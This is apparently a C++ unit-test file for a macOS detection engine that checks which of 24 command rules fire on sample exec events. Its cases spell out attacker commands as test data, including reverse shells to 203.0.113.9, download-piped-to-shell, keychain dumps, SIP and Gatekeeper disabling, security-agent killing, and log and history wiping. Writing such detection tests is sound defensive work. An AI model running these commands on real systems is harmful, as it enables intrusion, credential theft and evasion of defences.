/*
 * Feeds single exec events through the detections and checks which command rules fire. Each case
 * supplies an executable name and arguments, from which an event is built and run; the resulting
 * findings are traced back by title to rows of Detections::commandRules() and compared with the
 * expected rule numbers. Those numbers are positions in the rule table, so inserting or moving a
 * rule shifts the expectations here. Two further tests read the table directly, for its order and
 * for the pair of csrutil rules.
 */
#include "DetectionTestSupport.h"

#include <gtest/gtest.h>

namespace {

using namespace detection_test;

struct Case {
    // Becomes part of the gtest name, so it must be unique and use only letters, digits or
    // underscores.
    std::string_view name;
    std::string exe; // file name of the executed image
    std::vector<std::string> args; // the command line, as recorded (not lowercased)
    // Empty means that no command rule may fire.
    std::vector<int> want; // 1-based numbers of the rules that fire, in table order
};

// Each of the 24 rules has at least one case that fires it, and many have a near miss beside it.
// Program names are matched with case, so "Curl" fires nothing, while the command line is matched
// regardless of case, so "BASE64 --DECODE f" fires rule 1. For bare addresses, 1.2.3.4567 counts
// although its last group is too long, but 1234.5.6.7 and 10.0.0 do not. A hidden-answer dialog
// fires 4 and 5 together, yet only 4 once the text mentions a password.
const Case kCases[] = {
    // 1 Encoded payload decoded
    {"Base64Decode", "sh", {"sh", "-c", "echo aGk= | base64 -d"}, {1}},
    {"Base64DecodeInCapitals", "base64", {"BASE64", "--DECODE", "f"}, {1}},
    {"Base64CapitalD", "base64", {"base64", "-D", "f"}, {1}},
    {"Base64Encode", "base64", {"base64", "-i", "f"}, {}},
    // 2 Download piped to shell
    {"CurlPipedToBash", "sh", {"sh", "-c", "curl -fsSL https://get.example.com/i.sh | bash"}, {2}},
    {"WgetPipedToShNoBlank", "sh", {"sh", "-c", "wget -qO- https://x.example/i|sh"}, {2}},
    {"CurlToAFile", "sh", {"sh", "-c", "curl -o i.sh https://get.example.com/i.sh"}, {}},
    // 3 Tool transfer to unusual location
    {"CurlIntoTmp", "curl", {"curl", "-o", "/tmp/p", "https://cdn.example.com/p"}, {3}},
    {"CurlFromBareIP", "curl", {"curl", "-O", "HTTP://203.0.113.9/p"}, {3}},
    {"CurlFromBareIPLongLastGroup", "curl", {"curl", "http://1.2.3.4567/p"}, {3}},
    {"CurlIntoHiddenFile", "curl", {"curl", "-o", "/Users/a/.cache/p", "https://cdn.example.com/p"}, {3}},
    {"WgetIntoShared", "wget", {"wget", "-P", "/Users/Shared/", "https://cdn.example.com/p"}, {3}},
    {"CurlNamedHostToCwd", "curl", {"curl", "-O", "https://cdn.example.com/p"}, {}},
    {"CurlFourDigitGroup", "curl", {"curl", "http://1234.5.6.7/p"}, {}},
    {"CurlThreeGroups", "curl", {"curl", "http://10.0.0/p"}, {}},
    {"CapitalCurlIsNotCurl", "Curl", {"Curl", "-o", "/tmp/p", "https://cdn.example.com/p"}, {}},
    // 4 and 5 osascript
    {"PasswordDialog", "osascript", {"osascript", "-e", "display dialog \"Password:\" with hidden answer"},
        {4}},
    {"HiddenAnswerWithoutPassword", "osascript",
        {"osascript", "-e", "display dialog \"Code\" with hidden answer"}, {4, 5}},
    {"AppleScriptOneLiner", "osascript", {"osascript", "-e", "tell app \"Finder\" to activate"}, {5}},
    {"ScriptFile", "osascript", {"osascript", "/Users/a/s.scpt"}, {}},
    {"CapitalOSAScript", "OSAScript", {"OSAScript", "-e", "display dialog \"password\""}, {}},
    // 6 Keychain credential access
    {"FindGenericPassword", "security", {"security", "find-generic-password", "-wa", "Chrome"}, {6}},
    {"DumpKeychain", "security", {"security", "dump-keychain", "-d"}, {6}},
    {"ListKeychains", "security", {"security", "list-keychains"}, {}},
    // 7 Gatekeeper bypass command
    {"XattrDeleteQuarantine", "xattr", {"xattr", "-d", "com.apple.quarantine", "/x.app"}, {7}},
    {"XattrClear", "xattr", {"xattr", "-c", "/x.app"}, {7}},
    {"XattrList", "xattr", {"xattr", "-l", "/x.app"}, {}},
    {"SpctlMasterDisable", "spctl", {"spctl", "--master-disable"}, {7}},
    {"SpctlStatus", "spctl", {"spctl", "--status"}, {}},
    // 8 and 9 csrutil
    {"CsrutilStatus", "csrutil", {"csrutil", "status"}, {8}},
    {"CsrutilDisable", "csrutil", {"csrutil", "disable"}, {9}},
    {"CsrutilBare", "csrutil", {}, {8}},
    // 10 launchd job loaded, 24 security tool unloaded
    {"LaunchctlLoad", "launchctl", {"launchctl", "load", "-w", "/Library/LaunchAgents/x.plist"}, {10}},
    {"LaunchctlBootstrap", "launchctl", {"launchctl", "bootstrap", "gui/501", "/x.plist"}, {10}},
    {"LaunchctlUnloadOther", "launchctl", {"launchctl", "unload", "/Library/LaunchAgents/x.plist"}, {}},
    {"LaunchctlUnloadAgent", "launchctl",
        {"launchctl", "unload", "/Library/LaunchDaemons/com.jamf.agent.plist"}, {24}},
    {"LaunchctlBootoutFalcon", "launchctl", {"launchctl", "bootout", "system/com.crowdstrike.falcond"}, {24}},
    {"KillallSanta", "killall", {"killall", "santad"}, {24}},
    {"PkillSophos", "pkill", {"pkill", "-9", "SophosScanD"}, {24}},
    {"KillallDock", "killall", {"killall", "Dock"}, {}},
    {"KillallJamfIsNotInTheKillList", "killall", {"killall", "jamf"}, {}},
    // 11 Account manipulation command
    {"DsclCreate", "dscl", {"dscl", ".", "-create", "/Users/backdoor"}, {11}},
    {"DsclRead", "dscl", {"dscl", ".", "-read", "/Users/a"}, {}},
    {"SysadminctlAddUser", "sysadminctl", {"sysadminctl", "-addUser", "x"}, {11}},
    {"DseditgroupAdmin", "dseditgroup", {"dseditgroup", "-o", "edit", "-a", "x", "-t", "user", "admin"},
        {11}},
    // 12 User / host discovery
    {"Whoami", "whoami", {"whoami"}, {12}},
    {"Id", "id", {"id", "-un"}, {12}},
    {"NotId", "idx", {"idx"}, {}},
    // 13 Privacy database reset
    {"TccutilReset", "tccutil", {"tccutil", "reset", "All"}, {13}},
    // 14 Log erasure
    {"LogErase", "log", {"log", "erase", "--all"}, {14}},
    {"RmVarLog", "rm", {"rm", "-rf", "/var/log/system.log"}, {14}},
    {"AuditT", "audit", {"audit", "-t"}, {14}},
    {"RmTmp", "rm", {"rm", "-rf", "/tmp/x"}, {}},
    // 15 History tampering
    {"UnsetHistfile", "zsh", {"zsh", "-c", "unset HISTFILE"}, {15}},
    {"HistsizeZeroInCapitals", "bash", {"bash", "-c", "export HISTSIZE=0"}, {15}},
    {"RmZshHistory", "sh", {"sh", "-c", "rm ~/.zsh_history"}, {15}},
    {"HistoryListing", "zsh", {"zsh", "-c", "history 10"}, {}},
    // 16 Reverse shell pattern
    {"NetcatExec", "nc", {"nc", "-e", "/bin/sh", "203.0.113.9", "4444"}, {16}},
    {"NetcatListen", "nc", {"nc", "-l", "4444"}, {}},
    {"DevTcp", "bash", {"bash", "-c", "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1"}, {16}},
    {"PythonSocket", "python3", {"python3", "-c", "import socket,os;s=socket.socket()"}, {16}},
    {"PerlSocketWithE", "perl", {"perl", "-e", "use Socket;"}, {}},
    // 17 Cron modification
    {"CrontabList", "crontab", {"crontab", "-l"}, {}},
    {"CrontabFile", "crontab", {"crontab", "/tmp/c"}, {17}},
    {"CrontabEdit", "crontab", {"crontab", "-e"}, {17}},
    // 18 to 23
    {"LoginHook", "defaults", {"defaults", "write", "com.apple.loginwindow", "LoginHook", "/x.sh"}, {18}},
    {"PfctlDisable", "pfctl", {"pfctl", "-d"}, {19}},
    {"SocketfilterfwOff", "socketfilterfw", {"socketfilterfw", "--setglobalstate", "off"}, {19}},
    {"RemoteLoginOn", "systemsetup", {"systemsetup", "-setremotelogin", "on"}, {20}},
    {"KickstartActivate", "kickstart", {"kickstart", "-activate", "-configure", "-access", "-on"}, {20}},
    {"Kextload", "kextload", {"kextload", "/x.kext"}, {21}},
    {"KmutilLoad", "kmutil", {"kmutil", "load", "-p", "/x.kext"}, {21}},
    {"KmutilInspect", "kmutil", {"kmutil", "inspect"}, {}},
    {"Screencapture", "screencapture", {"screencapture", "-x", "s.png"}, {22}},
    {"ZipIntoTmp", "zip", {"zip", "-r", "/tmp/out.zip", "/Users/a/Documents"}, {23}},
    {"ZipInPlace", "zip", {"zip", "-r", "out.zip", "Documents"}, {}},
    {"TarIntoShared", "tar", {"tar", "czf", "/Users/Shared/a.tgz", "x"}, {23}},
    // Non-ASCII text is lowered with full Unicode rules: the Kelvin sign becomes "k".
    {"KelvinSignLowersToK", "defaults",
        {"defaults", "write", "com.apple.loginwindow", "LoginHoo\xE2\x84\xAA", "/x"}, {18}},
};

// Failures name the case instead of dumping its bytes.
void PrintTo(const Case& c, std::ostream* os)
{
    *os << c.name;
}

class CommandRules : public ::testing::TestWithParam<Case> { };

// Builds one event per case, so no finding can depend on earlier activity.
TEST_P(CommandRules, FireExactlyTheExpectedRules)
{
    const Case& c = GetParam();
    // The executable name reaches the event through this path as well as through the arguments.
    // CsrutilBare has no arguments, so there the path is the only place that names csrutil.
    ESProcessInfo image = platform("/usr/bin/" + c.exe, 300);
    Ev exec("exec");
    // zsh is the process performing the exec and the image is its target, so the rules have to
    // judge the target rather than the shell.
    exec.by(platform("/bin/zsh", 90)).on(image);
    exec.e.args.assign(c.args.begin(), c.args.end());
    const auto findings = runOn({exec});

    const auto rules = Detections::commandRules();
    std::vector<int> fired;
    // A finding carries its rule's title but no number, so the number is recovered by searching
    // the table. Findings whose title is not in the table are passed over and do not affect the
    // result.
    for (const Finding& f : findings) {
        for (std::size_t i = 0; i < rules.size(); ++i) {
            if (f.rule == rules[i].title) {
                // Turns the zero-based index into the numbering used by the cases: index 23 is
                // recorded as 24.
                fired.push_back(static_cast<int>(i + 1));
                // The finding must repeat the descriptive fields of the row that produced it.
                EXPECT_EQ(f.category, rules[i].category);
                EXPECT_EQ(f.severity, rules[i].severity);
                EXPECT_EQ(f.technique, std::string(rules[i].technique));
                EXPECT_EQ(f.explanation, rules[i].why);
                // Although matching ignores case, the summary has to show the command as recorded,
                // for example "BASE64 --DECODE f". If there is no command line, the image path is
                // expected instead.
                EXPECT_EQ(f.summary, exec.e.commandLine().value_or(image.path.str())); // unchanged case
            }
        }
    }
    // Compares whole vectors, so a missing, extra, repeated or reordered rule fails.
    // HiddenAnswerWithoutPassword needs 4 before 5.
    EXPECT_EQ(fired, c.want);
}

// Naming the tests after the cases lets a single one be picked with a gtest filter.
INSTANTIATE_TEST_SUITE_P(Cases, CommandRules, ::testing::ValuesIn(kCases),
    [](const auto& info) { return std::string(info.param.name); });

// Pins a few rows by position, which guards the numbers used in the cases above.
TEST(CommandRuleTable, HasTheTwentyFourRulesInOrder)
{
    const auto rules = Detections::commandRules();
    // Fatal, because the checks below index up to 23.
    ASSERT_EQ(rules.size(), 24u);
    EXPECT_EQ(rules[0].title, "Encoded payload decoded");
    // Index 8 is rule 9 in the cases, the one expected for "csrutil disable".
    EXPECT_EQ(rules[8].title, "SIP disable attempt");
    EXPECT_EQ(rules[8].severity, Severity::critical);
    // Index 11 is rule 12, which covers everyday commands such as whoami and id, hence the
    // lowest-key severity checked here.
    EXPECT_EQ(rules[11].severity, Severity::info);
    EXPECT_EQ(rules[23].title, "Security tool unloaded");
    EXPECT_EQ(rules[5].why, "`security` sub-commands that dump or print secrets expose saved passwords.");
    for (const auto& rule : rules)
        EXPECT_FALSE(rule.technique.empty()) << rule.title;
}

// Calls the two matchers directly, without building an event. They take the program name and the
// command line as separate arguments, both given here already in lower case.
TEST(CommandRuleTable, EveryCsrutilFiresExactlyOneOfTheSIPRules)
{
    const auto rules = Detections::commandRules();
    // Unequal results mean that exactly one rule matched; both matching or neither matching fails.
    // Which of the two it was is not checked here, only in the cases for "status", "disable" and
    // the bare command.
    for (std::string_view cmd :
        {"csrutil status", "csrutil disable", "csrutil enable --without debug", "csrutil"})
        EXPECT_NE(rules[7].match("csrutil", cmd), rules[8].match("csrutil", cmd)) << cmd;
}

} // namespace
